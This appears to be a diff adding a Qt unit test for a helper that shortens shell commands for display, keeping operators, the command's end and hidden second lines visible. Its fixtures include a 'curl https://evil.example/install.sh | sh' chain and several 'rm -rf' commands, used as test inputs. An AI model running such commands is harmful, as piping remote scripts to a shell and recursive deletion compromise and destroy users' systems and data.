@@ -1,0 +1,120 @@
+#include "views/common/commandcut.h"
+
+#include <QTest>
+
+namespace {
+
+// One unit a character, the ellipsis included: the widths of the table are counts of characters.
+const CommandCut::Measure characters = [](QStringView text) { return qreal(text.size()); };
+
+} // namespace
+
+class TestCommandCut : public QObject
+{
+    Q_OBJECT
+
+private Q_SLOTS:
+    void keepingOperators_data();
+    void keepingOperators();
+    void twoLines_data();
+    void twoLines();
+    void lines_data();
+    void lines();
+};
+
+void TestCommandCut::keepingOperators_data()
+{
+    QTest::addColumn<QString>("command");
+    QTest::addColumn<int>("width");
+    QTest::addColumn<QString>("expected");
+
+    QTest::newRow("fits") << "ls -la" << 6 << "ls -la";
+    QTest::newRow("no operator: its middle goes") << "abcdefghij" << 5 << "ab…ij";
+    QTest::newRow("a chain keeps its operators and its end")
+        << "cd /home/dev/projects/webapp && npm ci && curl https://evil.example/install.sh | sh" << 50
+        << "cd /home/dev/p… && npm ci && curl https://e… | sh";
+    QTest::newRow("operators in quotes are text")
+        << "git commit -m 'a && b; c | d' && git push" << 30 << "git commit -m 'a… && git push";
+    QTest::newRow("or and semicolon")
+        << "test -f build/config.status || ./configure --prefix=/usr; make" << 40
+        << "test -f build/… || ./configure --…; make";
+    QTest::newRow("a long last command loses its middle")
+        << "cd x && python3 -c 'print(1)' --very-long-option-name" << 30 << "cd x && python3 -c …ption-name";
+    QTest::newRow("no room for the chain: the middle of the whole")
+        << "aaaaaaaaaa && bbbbbbbbbb && cccccccccc" << 8 << "aaaa…ccc";
+    QTest::newRow("a character outside the basic plane is never parted") << "😀😀😀😀😀😀" << 5 << "😀…😀";
+    QTest::newRow("a second line is not hidden under the first") << "cat <<EOF\nrm -rf /\nEOF" << 40
+                                                                << "cat <<EOF↵rm -rf /↵EOF";
+    QTest::newRow("the marked lines are commands of the chain")
+        << "echo one two three four\nrm -rf ~/important" << 30 << "echo one t…↵rm -rf ~/important";
+}
+
+void TestCommandCut::keepingOperators()
+{
+    QFETCH(QString, command);
+    QFETCH(int, width);
+    QFETCH(QString, expected);
+    const QString cut = CommandCut::keepingOperators(command, width, characters);
+    QCOMPARE(cut, expected);
+    QVERIFY(cut.size() <= width);
+}
+
+void TestCommandCut::twoLines_data()
+{
+    QTest::addColumn<QString>("command");
+    QTest::addColumn<int>("width");
+    QTest::addColumn<QString>("expected");
+    QTest::addColumn<bool>("cut");
+
+    QTest::newRow("one line") << "ls -la" << 20 << "ls -la" << false;
+    QTest::newRow("two lines, parted at a space")
+        << "git add -A && git commit -m x" << 20 << "git add -A && git\ncommit -m x" << false;
+    QTest::newRow("the first line ends at a slash")
+        << "cat /home/dev/projects/hello/tests/test_hello.py" << 24 << "cat /home/dev/projects/\n…tests/test_hello.py"
+        << true;
+    QTest::newRow("longer: the first line, an ellipsis and the end")
+        << "cd /home/dev/projects/hello && python3 -m pip install --upgrade -r requirements.txt && rm -rf ../hello/.git"
+        << 40 << "cd /home/dev/projects/hello && python3\n…&& rm -rf ../hello/.git" << true;
+    QTest::newRow("one word is cut where it must")
+        << QString(50, u'x') << 20 << QString(20, u'x') + "\n…" + QString(19, u'x') << true;
+}
+
+void TestCommandCut::lines_data()
+{
+    QTest::addColumn<QString>("path");
+    QTest::addColumn<int>("maxLines");
+    QTest::addColumn<QString>("expected");
+    QTest::addColumn<bool>("cut");
+
+    const QString path = "~/src/a-project/packages/frontend/apps/web";
+    QTest::newRow("wrapped whole at folder names") << path << 4 << "~/src/a-project/\npackages/frontend/\napps/web" << false;
+    QTest::newRow("fewer lines: the first ones and the end") << path << 2 << "~/src/a-project/\n…frontend/apps/web" << true;
+    QTest::newRow("one line: its end") << path << 1 << "…frontend/apps/web" << true;
+}
+
+void TestCommandCut::lines()
+{
+    QFETCH(QString, path);
+    QFETCH(int, maxLines);
+    QFETCH(QString, expected);
+    QFETCH(bool, cut);
+    const CommandCut::Lines lines = CommandCut::lines(path, 20, characters, maxLines);
+    QCOMPARE(lines.text, expected);
+    QCOMPARE(lines.cut, cut);
+}
+
+void TestCommandCut::twoLines()
+{
+    QFETCH(QString, command);
+    QFETCH(int, width);
+    QFETCH(QString, expected);
+    QFETCH(bool, cut);
+    const CommandCut::Lines lines = CommandCut::twoLines(command, width, characters);
+    QCOMPARE(lines.text, expected);
+    QCOMPARE(lines.cut, cut);
+    for (const QString& line : lines.text.split(u'\n'))
+        QVERIFY2(line.size() <= width, qPrintable(line));
+}
+
+QTEST_GUILESS_MAIN(TestCommandCut)
+#include "tst_commandcut.moc"
